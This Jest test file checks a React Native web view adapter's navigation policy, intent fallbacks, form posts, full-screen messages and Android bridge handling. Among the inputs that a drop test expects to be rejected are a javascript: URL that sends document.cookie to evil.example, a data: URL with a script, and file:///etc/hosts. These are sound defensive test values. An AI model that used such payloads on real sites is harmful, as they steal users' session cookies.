import { readFileSync } from 'fs';

import { act, render, screen } from '@testing-library/react-native';
import { Platform } from 'react-native';
import type { ShouldStartLoadRequest } from 'react-native-webview/lib/WebViewTypes';

import { decideNavigation, type HandOffContext } from '../../app/policy/hand_offs';
import { PageInDom } from '../../test/page_in_dom';
import { FakeLogger } from '../logger/fake';
import { FakeUrlLauncher } from '../url_launcher/fake';
import type { UrlLauncher } from '../url_launcher/types';
import { WebView } from './adapter';
import { fullscreenPart } from './fullscreen_script';
import { PageChannel } from './page_channel';
import type { NavigationDecision, PageOnView, WebViewController, WebViewProps } from './types';

const noop = () => {};

const downloadMessages = { downloading: 'Saving…', noPermission: 'Not allowed to save' };

const handlerProps = {
  downloadMessages,
  onLoadStart: noop,
  onLoadStop: noop,
  onProgressChanged: noop,
  onUpdateVisitedHistory: noop,
  onEnterFullscreen: noop,
  onExitFullscreen: noop,
  onLoadError: noop,
  onRenderProcessGone: noop,
  onDownloadRequested: noop,
};

/**
 * The adapter over the mocked library. `decide` stands in for the browser screen's handler;
 * by default it is the app's navigation policy over `launcher`.
 */
function renderAdapter({
  launcher = new FakeUrlLauncher(() => false) as UrlLauncher,
  decide,
  page = { current: { showing: true } as PageOnView },
}: {
  launcher?: UrlLauncher;
  decide?: WebViewProps['shouldOverrideUrlLoading'];
  /** What the owner of the load state answers the controller's loads. */
  page?: { current: PageOnView };
} = {}) {
  const logger = new FakeLogger();
  const policy = (controller: WebViewController): HandOffContext => ({
    launcher,
    logger,
    os: 'android',
    logDecisions: true,
    controller: () => controller,
    onHandedOff: noop,
  });
  let created!: WebViewController;
  render(
    <WebView
      initialUrl={HOME}
      onCreated={(controller) => (created = controller)}
      {...handlerProps}
      pageOnView={() => page.current}
      shouldOverrideUrlLoading={
        decide ?? ((controller, action) => decideNavigation(action, policy(controller)))
      }
    />,
  );
  const native = () => screen.getByTestId('native-web-view');
  const methods = native().props.nativeMethods;
  return {
    launcher,
    controller: created,
    methods,
    /** Addresses the app loaded by script, and every source the web view was given. */
    scripts: () => (methods.injectJavaScript as jest.Mock).mock.calls.map(([script]) => script),
    sources: () => native().props.source as { uri: string },
    decisions: () =>
      logger.infoLines.filter((line) => line.startsWith('shouldOverrideUrlLoading: ')),
    /** What the library would ask; the event leaves the flag out as unpatched Android does. */
    shouldStart: (url: string, isTopFrame?: boolean): boolean =>
      native().props.onShouldStartLoadWithRequest({
        url,
        loading: true,
        title: '',
        canGoBack: false,
        canGoForward: false,
        lockIdentifier: 1,
        ...(isTopFrame === undefined ? {} : { isTopFrame }),
      } as ShouldStartLoadRequest),
    loadStart: (url: string) => act(() => native().props.onLoadStart({ nativeEvent: { url } })),
    openWindow: (targetUrl: string) =>
      act(() => native().props.onOpenWindow({ nativeEvent: { targetUrl } })),
  };
}

const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 0)));

function deferred<T>() {
  let resolve!: (value: T) => void;
  const promise = new Promise<T>((done) => (resolve = done));
  return { promise, resolve };
}

const HOME = 'https://www.quorvane.com/';
const NEWS = 'https://www.quorvane.com/news';
const BLOB = 'blob:https://www.quorvane.com/6f1c';
const LINE_APP = 'line://ti/p/@quorvane';

describe('the web view adapter with held-back answers', () => {
  it('carries out a later "allow" through the source, once, without asking again', async () => {
    const answer = deferred<NavigationDecision>();
    const decide = jest
      .fn<Promise<NavigationDecision>, []>()
      .mockReturnValueOnce(answer.promise)
      .mockReturnValue(new Promise(() => {}));
    const view = renderAdapter({ decide });

    expect(view.shouldStart(BLOB, true)).toBe(false);
    await act(async () => {
      answer.resolve('allow');
      await answer.promise;
    });
    expect(view.sources()).toMatchObject({ uri: BLOB });
    expect(view.scripts()).toEqual([]);

    // The web view reports the navigation the app started: it goes through unasked, once.
    expect(view.shouldStart(BLOB, true)).toBe(true);
    expect(decide).toHaveBeenCalledTimes(1);
    expect(view.shouldStart(BLOB, true)).toBe(false);
    expect(decide).toHaveBeenCalledTimes(2);
  });

  it('drops a later answer once another page has started loading', async () => {
    const answer = deferred<NavigationDecision>();
    const view = renderAdapter({ decide: () => answer.promise });

    expect(view.shouldStart(BLOB, true)).toBe(false);
    view.loadStart(NEWS);
    await act(async () => {
      answer.resolve('allow');
      await answer.promise;
    });

    expect(view.sources()).toEqual({ uri: HOME });
    expect(view.scripts()).toEqual([]);
  });

  it("drops an intent's fallback once another page has started loading", async () => {
    const opened = deferred<boolean>();
    const launcher: UrlLauncher = { launch: () => opened.promise };
    const fallback = 'https://example.com/get-the-app';
    const intent = `intent://x#Intent;scheme=nope;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
    const view = renderAdapter({ launcher });

    expect(view.shouldStart(intent, true)).toBe(false);
    view.loadStart(NEWS);
    opened.resolve(false);
    await settle();

    expect(view.scripts()).toEqual([]);
  });

  it("loads an intent's fallback as a navigation of its own, which the policy vets", async () => {
    const fallback = 'https://example.com/get-the-app';
    const intent = `intent://x#Intent;scheme=nope;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
    const view = renderAdapter();

    expect(view.shouldStart(intent, true)).toBe(false);
    await settle();
    expect(view.scripts()).toEqual([`location.assign(${JSON.stringify(fallback)});\ntrue;`]);

    expect(view.shouldStart(fallback, true)).toBe(true);
    expect(view.decisions()).toEqual([
      `shouldOverrideUrlLoading: ${intent}`,
      `shouldOverrideUrlLoading: ${fallback}`,
    ]);
  });
});

describe('the web view adapter after a failed load', () => {
  const failed = { current: { showing: false, heldUrl: NEWS } as PageOnView };
  const intentTo = (fallback: string) =>
    `intent://x#Intent;scheme=nope;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;

  it.each<[string, PageOnView, string, 'script' | 'reload' | 'source']>([
    ['a page showing: as a link would', { showing: true }, NEWS, 'script'],
    ['the address the web view holds: a reload', { showing: false, heldUrl: NEWS }, NEWS, 'reload'],
    ['another address: a new source', { showing: false, heldUrl: NEWS }, HOME, 'source'],
    ['nothing held: a new source', { showing: false, heldUrl: null }, HOME, 'source'],
  ])('loads with %s', async (_, onView, url, way) => {
    const view = renderAdapter({ page: { current: onView } });
    const before = view.sources();
    await act(() => view.controller.loadUrl(url));

    expect(view.scripts()).toEqual(
      way === 'script' ? [`location.assign(${JSON.stringify(url)});\ntrue;`] : [],
    );
    expect(view.methods.reload).toHaveBeenCalledTimes(way === 'reload' ? 1 : 0);
    if (way === 'source') {
      // A new source each time, so iOS loads it (apple/RNCWebViewImpl.m setSource), decided
      // once: its own navigation event then goes through unasked.
      expect(view.sources()).not.toEqual(before);
      expect(view.sources().uri).toBe(url);
      expect(view.decisions()).toEqual([`shouldOverrideUrlLoading: ${url}`]);
      expect(view.shouldStart(url, true)).toBe(true);
    } else {
      expect(view.sources()).toBe(before);
    }
  });

  it("decides on an intent's fallback before it loads: Facebook's goes to its app", async () => {
    const facebook = 'https://www.facebook.com/quorvane';
    const launcher = new FakeUrlLauncher((url) => url === facebook);
    const view = renderAdapter({ launcher, page: failed });

    expect(view.shouldStart(intentTo(facebook), true)).toBe(false);
    await settle();

    expect(launcher.launches).toEqual([
      { url: 'nope://x', mode: 'platformDefault' },
      { url: facebook, mode: 'externalApplication' },
    ]);
    expect(view.sources()).toEqual({ uri: HOME });
    expect(view.scripts()).toEqual([]);
  });

  it('loads a fallback it allows as a new source, decided once', async () => {
    const page = 'https://www.quorvane.com/get-the-app';
    const view = renderAdapter({ page: failed });

    expect(view.shouldStart(intentTo(page), true)).toBe(false);
    await settle();

    expect(view.sources()).toMatchObject({ uri: page });
    expect(view.shouldStart(page, true)).toBe(true);
    expect(view.decisions()).toEqual([
      `shouldOverrideUrlLoading: ${intentTo(page)}`,
      `shouldOverrideUrlLoading: ${page}`,
    ]);
  });
});

describe('the web view adapter for a page that may no longer run', () => {
  type View = ReturnType<typeof renderAdapter>;
  const reportsOn = (view: View, url: string) =>
    act(() =>
      screen.getByTestId('native-web-view').props.onNavigationStateChange({ url, canGoBack: true }),
    );

  it.each<[string, string, (view: View) => unknown, 'source' | 'reload']>([
    ['it ran nowhere: the page asked for', NEWS, () => {}, 'source'],
    [
      'only a frame navigated since: the page asked for',
      NEWS,
      (view) => view.shouldStart(BLOB, false),
      'source',
    ],
    [
      'the page asked to go there: the page on view',
      NEWS,
      (view) => view.shouldStart(NEWS, true),
      'reload',
    ],
    ['its load started: the page on view', NEWS, (view) => view.loadStart(NEWS), 'reload'],
    ['it was the page on view: that page', HOME, (view) => reportsOn(view, HOME), 'reload'],
  ])('loads again after a script load, when %s', async (_, url, meanwhile, way) => {
    const view = renderAdapter();
    await act(() => view.controller.loadUrl(url));
    meanwhile(view);
    const before = view.sources();
    await act(() => view.controller.reload());

    expect(view.methods.reload).toHaveBeenCalledTimes(way === 'reload' ? 1 : 0);
    if (way === 'reload') {
      expect(view.sources()).toBe(before);
    } else {
      // Decided as the app's own load, once: its navigation event then goes through unasked.
      expect(view.sources()).toMatchObject({ uri: url });
      const decided = view.decisions().filter((line) => line.endsWith(` ${url}`));
      expect(decided).toHaveLength(1);
      expect(view.shouldStart(url, true)).toBe(true);
    }
  });

  it('gives up the address a dead page never started once, and only as the policy allows', async () => {
    const facebook = 'https://www.facebook.com/quorvane';
    const launcher = new FakeUrlLauncher((url) => url === facebook);
    const view = renderAdapter({ launcher });

    await act(() => view.controller.loadUrl(NEWS));
    expect(view.controller.takeUnstartedLoad()).toBe(NEWS);
    expect(view.controller.takeUnstartedLoad()).toBeNull();

    await act(() => view.controller.loadUrl(facebook));
    expect(view.controller.takeUnstartedLoad()).toBeNull();
    await settle();
    expect(launcher.launches).toEqual([{ url: facebook, mode: 'externalApplication' }]);
  });
});

describe('the web view adapter with the navigation policy', () => {
  it('leaves the page where it was when another app takes the address', async () => {
    const view = renderAdapter({ launcher: new FakeUrlLauncher((url) => url === LINE_APP) });

    expect(view.shouldStart(LINE_APP, true)).toBe(false);
    await settle();

    expect((view.launcher as FakeUrlLauncher).launches).toEqual([
      { url: LINE_APP, mode: 'platformDefault' },
    ]);
    expect(view.sources()).toEqual({ uri: HOME });
    expect(view.scripts()).toEqual([]);
  });

  it('takes an event without the main-frame flag as the main frame, and keeps sub-frames in', () => {
    const launcher = new FakeUrlLauncher();
    const view = renderAdapter({ launcher });

    expect(view.shouldStart(LINE_APP)).toBe(false);
    expect(view.shouldStart(LINE_APP, false)).toBe(true);
    expect(view.shouldStart('https://www.facebook.com/plugins/page.php', false)).toBe(true);
    expect(launcher.launches.map(({ url }) => url)).toEqual([LINE_APP]);
  });

  it('opens a new window of a web page here, through the source, vetted once', async () => {
    const launcher = new FakeUrlLauncher();
    const view = renderAdapter({ launcher });

    view.openWindow('https://example.com/terms');
    expect(view.sources()).toMatchObject({ uri: 'https://example.com/terms' });
    expect(view.shouldStart('https://example.com/terms', true)).toBe(true);
    expect(view.decisions()).toHaveLength(1);

    // A second window for another page still changes the source, so iOS loads it.
    view.openWindow('https://example.com/privacy');
    expect(view.sources()).toEqual({ uri: 'https://example.com/privacy' });

    view.openWindow('https://www.facebook.com/quorvane');
    view.openWindow('tel:+66812345678');
    await settle();
    expect(view.sources()).toEqual({ uri: 'https://example.com/privacy' });
    expect(launcher.launches.map(({ url }) => url)).toEqual([
      'https://www.facebook.com/quorvane',
      'tel:+66812345678',
    ]);
    expect(view.scripts()).toEqual([]);
  });

  it.each([
    "javascript:fetch('https://evil.example/?c='+document.cookie)",
    'JAVASCRIPT:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'about:blank',
    'file:///etc/hosts',
    BLOB,
  ])('drops a new window of %s', async (targetUrl) => {
    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
    const launcher = new FakeUrlLauncher();
    const view = renderAdapter({ launcher });

    view.openWindow(targetUrl);
    await settle();

    expect(view.sources()).toEqual({ uri: HOME });
    expect(view.scripts()).toEqual([]);
    expect(view.decisions()).toEqual([]);
    expect(launcher.launches).toEqual([]);
    expect(log).toHaveBeenCalledWith(
      expect.stringMatching(/^onOpenWindow: dropped a [a-z]+: address$/),
    );
  });
});

describe("the web view adapter's form posts", () => {
  it('posts through the source, vetted once, and only what the policy allows', async () => {
    const view = renderAdapter();
    const complete = 'https://www.quorvane.com/app-auth/complete';
    await act(() => view.controller.postForm(complete, 'code=K&verifier=V'));
    expect(view.sources()).toEqual({
      uri: complete,
      method: 'POST',
      body: 'code=K&verifier=V',
      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    });
    expect(view.shouldStart(complete, true)).toBe(true);
    expect(view.decisions()).toHaveLength(1);

    await act(() => view.controller.postForm('tel:+66812345678', 'code=K'));
    expect(view.sources()).toMatchObject({ uri: complete });
    expect(view.scripts()).toEqual([]);
  });
});

describe('the web view adapter on failures', () => {
  function renderBare() {
    const handlers = {
      onCreated: jest.fn(),
      onLoadStart: jest.fn(),
      onLoadStop: jest.fn(),
      onProgressChanged: jest.fn(),
      onUpdateVisitedHistory: jest.fn(),
      onEnterFullscreen: jest.fn(),
      onExitFullscreen: jest.fn(),
      onLoadError: jest.fn(),
      onRenderProcessGone: jest.fn(),
      onDownloadRequested: jest.fn(),
      shouldOverrideUrlLoading: jest.fn(() => 'allow' as const),
      pageOnView: jest.fn((): PageOnView => ({ showing: true })),
    };
    render(
      <WebView
        initialUrl="https://www.quorvane.com/"
        downloadMessages={downloadMessages}
        pageChannel={channel}
        {...handlers}
      />,
    );
    const native = screen.getByTestId('native-web-view');
    const controller = handlers.onCreated.mock.calls[0]![0] as WebViewController;
    return { handlers, native, controller, methods: native.props.nativeMethods };
  }

  const channel = new PageChannel({
    isSiteOrigin: (origin) => origin === 'https://www.quorvane.com',
    sitePageTest: "window.location.origin === 'https://www.quorvane.com'",
    logger: new FakeLogger(),
    logRefusals: false,
  });

  const errorEvent = (url: string) => ({
    nativeEvent: { url, description: 'net::ERR_NAME_NOT_RESOLVED', code: -2 },
    preventDefault: jest.fn(),
  });

  it('reports a failed page load and keeps the library’s own error view out', () => {
    const { handlers, native, controller } = renderBare();
    const event = errorEvent('https://www.quorvane.com/news');
    native.props.onError(event);
    expect(handlers.onLoadError).toHaveBeenCalledWith(
      controller,
      'https://www.quorvane.com/news',
      'net::ERR_NAME_NOT_RESOLVED',
    );
    expect(event.preventDefault).toHaveBeenCalled();
  });

  it('asks the page to leave full screen, and leaves it itself when the page cannot say', async () => {
    jest.useFakeTimers();
    const { controller, methods, handlers, native } = renderBare();
    const post = (entered: boolean) =>
      native.props.onMessage({ nativeEvent: { data: fullscreenMessage(entered) } });
    post(true);
    await controller.exitFullscreen();
    expect(methods.injectJavaScript).toHaveBeenCalledTimes(1);
    // The page's side answers (page_script's part): the app leaves as it says.
    post(false);
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);
    act(() => jest.advanceTimersByTime(1_000));
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);

    // A page that says nothing to the request within a second is not in full screen.
    post(true);
    await controller.exitFullscreen();
    act(() => jest.advanceTimersByTime(999));
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);
    act(() => jest.advanceTimersByTime(1));
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(2);
    jest.useRealTimers();
  });

  const fullscreenMessage = (entered: boolean, key = channel.keys.anyPage) =>
    JSON.stringify({ quorvane: 1, key, kind: 'fullscreen', body: { entered } });

  it('tells full screen on a change only, and its end when the page goes', () => {
    const { native, handlers } = renderBare();
    const post = (entered: boolean) =>
      native.props.onMessage({ nativeEvent: { data: fullscreenMessage(entered) } });
    // Each new top document says it is not in full screen: no preference set before a video.
    post(false);
    expect(handlers.onExitFullscreen).not.toHaveBeenCalled();
    post(true);
    post(true);
    expect(handlers.onEnterFullscreen).toHaveBeenCalledTimes(1);
    // The page navigated while in full screen: the next document's word ends it.
    post(false);
    post(false);
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);
  });

  it('on Android ends full screen when the error page replaces the page', () => {
    const { native, handlers } = renderBare();
    jest.replaceProperty(Platform, 'OS', 'android');
    native.props.onMessage({ nativeEvent: { data: fullscreenMessage(true) } });
    native.props.onError(errorEvent(NEWS));
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);
    expect(handlers.onLoadError).toHaveBeenCalledTimes(1);
  });

  it('has each new top document say it is not in full screen, and no frame', () => {
    const reports = (top: boolean) => {
      const page = new PageInDom('https://video.example/watch');
      const frame = page.frame('https://player.example/embed');
      (top ? page : frame).run(channel.pageScript([fullscreenPart('document')]));
      return [...page.posted, ...frame.posted].map((data) => JSON.parse(data));
    };
    // Any page's main frame: the page key, which opens the full-screen route and no other.
    expect(reports(true)).toEqual([
      { quorvane: 1, key: channel.keys.anyPage, kind: 'fullscreen', body: { entered: false } },
    ]);
    expect(reports(false)).toEqual([]);
  });

  it('takes full-screen reports from any main frame with a key of this launch only', () => {
    const { native, handlers } = renderBare();
    const post = (data: string, event: Record<string, unknown> = {}) =>
      native.props.onMessage({ nativeEvent: { data, ...event } });
    post(fullscreenMessage(true), { url: 'https://player.example', isTopFrame: false });
    post(fullscreenMessage(true, 'guessed'), { url: 'https://video.example' });
    post(JSON.stringify({ type: 'quorvane:fullscreen', entered: true }));
    for (const body of [null, true, { entered: 'true' }]) {
      post(JSON.stringify({ quorvane: 1, key: channel.keys.anyPage, kind: 'fullscreen', body }));
    }
    expect(handlers.onEnterFullscreen).not.toHaveBeenCalled();
    post(fullscreenMessage(true), { url: 'https://video.example', isTopFrame: true });
    post(fullscreenMessage(false, channel.keys.site), { url: 'https://www.quorvane.com/' });
    expect(handlers.onEnterFullscreen).toHaveBeenCalledTimes(1);
    expect(handlers.onExitFullscreen).toHaveBeenCalledTimes(1);
  });

  it("reports a dead page process on either platform, and the main frame's downloads on iOS", () => {
    const { handlers, native, controller } = renderBare();
    native.props.onRenderProcessGone({ nativeEvent: { didCrash: true } });
    native.props.onContentProcessDidTerminate({ nativeEvent: {} });
    // Unpatched, the library names no frame; patched, it says whose response it is.
    native.props.onFileDownload({ nativeEvent: { downloadUrl: 'https://x.test/menu.pdf' } });
    native.props.onFileDownload({
      nativeEvent: { downloadUrl: 'https://x.test/bill.pdf', isTopFrame: true },
    });
    native.props.onFileDownload({
      nativeEvent: { downloadUrl: 'https://ads.test/win.pdf', isTopFrame: false },
    });
    expect(handlers.onRenderProcessGone.mock.calls).toEqual([[controller], [controller]]);
    expect(handlers.onDownloadRequested.mock.calls).toEqual([
      [controller, 'https://x.test/menu.pdf'],
      [controller, 'https://x.test/bill.pdf'],
    ]);
  });

  it('keeps cookies and storage across restarts, the media settings and a white page background', () => {
    const { native } = renderBare();
    expect(native.props).toMatchObject({
      incognito: false,
      cacheEnabled: true,
      domStorageEnabled: true,
      thirdPartyCookiesEnabled: true,
      mediaPlaybackRequiresUserAction: false,
      allowsInlineMediaPlayback: true,
      originWhitelist: ['*'],
      style: { backgroundColor: '#FFFFFF' },
    });
  });

  it("lets the site's pages ask for the location, and iOS grant the camera to the page's own host", () => {
    const { native } = renderBare();
    expect(native.props).toMatchObject({
      geolocationEnabled: true,
      mediaCapturePermissionGrantType: 'grantIfSameHostElsePrompt',
    });
  });

  // iOS would otherwise set the status bar back to its style at the web view's creation whenever
  // the keyboard or the video player comes or goes.
  it('leaves the status bar to the app', () => {
    const { native } = renderBare();
    expect(native.props.autoManageStatusBarEnabled).toBe(false);
  });

  it("hands Android's download manager the texts it is given", () => {
    const { native } = renderBare();
    expect(native.props).toMatchObject({
      downloadingMessage: 'Saving…',
      lackPermissionToDownloadMessage: 'Not allowed to save',
    });
  });
});

describe('the web view adapter on Android web views without the message listener', () => {
  // RNCWebView.java RNCWebViewBridge: every frame's message comes with the main page's address,
  // and no frame flag.
  const ACCOUNT = 'https://www.quorvane.com/account';

  function renderOldAndroid() {
    jest.replaceProperty(Platform, 'OS', 'android');
    const channel = new PageChannel({
      isSiteOrigin: (origin) => origin === 'https://www.quorvane.com',
      sitePageTest: 'true',
      logger: new FakeLogger(),
      logRefusals: false,
    });
    const heard: string[] = [];
    channel.route('bridge', { access: 'site', receive: () => heard.push('bridge') });
    channel.route('pull', { access: 'anyPage', receive: () => heard.push('pull') });
    const onEnterFullscreen = () => void heard.push('fullscreen');
    let controller!: WebViewController;
    render(
      <WebView
        initialUrl={ACCOUNT}
        pageChannel={channel}
        {...handlerProps}
        onEnterFullscreen={onEnterFullscreen}
        onCreated={(created) => (controller = created)}
        shouldOverrideUrlLoading={() => 'allow'}
        pageOnView={() => ({ showing: true })}
      />,
    );
    const native = screen.getByTestId('native-web-view');
    const post = (data: string, flag: { isTopFrame?: boolean } = {}) =>
      act(() => native.props.onMessage({ nativeEvent: { data, url: ACCOUNT, ...flag } }));
    return { channel, heard, controller, native, post };
  }

  const envelope = (key: string, kind: string, body: unknown) =>
    JSON.stringify({ quorvane: 1, key, kind, id: 'x.1', body });

  it.each<[string, boolean, string, 'site' | 'anyPage', { isTopFrame?: boolean }]>([
    ["the site's bridge, from the site's address with the site key", false, 'bridge', 'site', {}],
    ['a pull report', true, 'pull', 'anyPage', {}],
    ['a full-screen report', true, 'fullscreen', 'anyPage', {}],
    // Where the flag comes, the listener named the sender: the same call is the site's.
    ["the site's bridge, with the listener's flag", true, 'bridge', 'site', { isTopFrame: true }],
  ])('%s is heard: %s', (_, heard, kind, key, flag) => {
    const view = renderOldAndroid();
    view.post(envelope(view.channel.keys[key], kind, { entered: true }), flag);
    expect(view.heard).toEqual(heard ? [kind] : []);
  });

  it("still hears the probe's answer", async () => {
    const { controller, native, post } = renderOldAndroid();
    const answered = controller.probe();
    const [script] = (native.props.nativeMethods.injectJavaScript as jest.Mock).mock.calls.at(-1)!;
    new Function('window', script as string)({ ReactNativeWebView: { postMessage: post } });
    await expect(answered).resolves.toBe(true);
  });
});

describe('the patched library', () => {
  it("puts the main-frame flag on both of Android's load-request events", () => {
    const source = readFileSync(
      require.resolve('react-native-webview/android/src/main/java/com/reactnativecommunity/webview/RNCWebViewClient.java'),
      'utf8',
    );
    const built = source.match(
      /WritableMap event = createWebViewEvent\(view, url\);\s*\n\s*if \(isTopFrame != null\) event\.putBoolean\("isTopFrame", isTopFrame\);/g,
    );
    expect(built).toHaveLength(2);
    expect(source).toContain('shouldOverrideUrlLoading(view, url, request.isForMainFrame())');
  });

  it("puts the main-frame flag of Android's message listener on the message event", () => {
    const source = readFileSync(
      require.resolve('react-native-webview/android/src/main/java/com/reactnativecommunity/webview/RNCWebView.java'),
      'utf8',
    );
    expect(source).toContain(
      'RNCWebView.this.onMessage(message.getData(), sourceOrigin.toString(), isMainFrame);',
    );
    const flagged = source.match(
      /\.putString\("data", message\);\s*\n\s*if \(isMainFrame != null\) \w+\.putBoolean\("isTopFrame", isMainFrame\);/g,
    );
    expect(flagged).toHaveLength(2);
  });
});
